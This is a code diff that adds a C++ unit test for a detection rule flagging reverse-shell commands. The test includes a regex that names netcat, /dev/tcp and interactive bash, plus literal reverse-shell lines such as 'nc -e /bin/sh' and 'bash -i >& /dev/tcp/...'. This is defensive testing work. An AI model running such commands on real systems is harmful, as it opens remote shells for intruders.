@@ -202,6 +202,44 @@ TEST(BuiltinRules, NestedShellHitIsThePatternsFirstMatch) {
   }
 }
 
+// The reverse-shell rule asks its pattern of a short ASCII line only where
+// an alternative may match; whether it fires, and its hit, are the pattern's.
+TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
+  const orv_core::pattern::Pattern pattern(
+      "\\b(nc|ncat|netcat)\\b[^|;&\\n]*\\s(-[a-z]*e[a-z]*|--exec|--sh-exec)\\b|/dev/(tcp|udp)/|"
+      "\\b(ba)?sh\\s+-i\\s*[>]&",
+      1'000'000);
+  const auto expect_as_pattern = [&](const std::string& line) {
+    std::map<std::string, std::string> details;
+    const bool fires = fired(line, &details).contains("net.reverse-shell");
+    const std::string text = lower_ascii(line);
+    const auto found = pattern.find(text);
+    ASSERT_TRUE(found.has_value()) << line;
+    EXPECT_EQ(fires, found->has_value()) << line;
+    if (fires && found->has_value()) {
+      EXPECT_EQ(details["net.reverse-shell"], (*found)->group(text, 0)) << line;
+    }
+  };
+  for (const std::string& line : std::vector<std::string>{
+           "nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
+           "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x",
+           "\xC3\xA9nc -e x", "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x",
+           "ls 2>&1", "ls /dev/tcpx/", "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y')}) {
+    expect_as_pattern(line);
+  }
+  // Every short line over the pattern's words and what borders them.
+  const std::vector<std::string> pieces = {"nc",  "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/",
+                                           "/dev/udp", "sh", "ba", "-i", ">&", ">", "&", "x", "_", ";", "|",
+                                           "\n", "NC", "\xC3\xA9"};
+  std::mt19937 rng(7);
+  for (int n = 0; n < 4000; ++n) {
+    std::string line;
+    const std::size_t size = 2 + rng() % 9;
+    for (std::size_t k = 0; k < size; ++k) line += pieces[rng() % pieces.size()];
+    expect_as_pattern(line);
+  }
+}
+
 TEST(BuiltinRules, NetworkAccountsPackagesAndDatabases) {
   expect({
       {"iptables -F", {"net.iptables-flush"}},
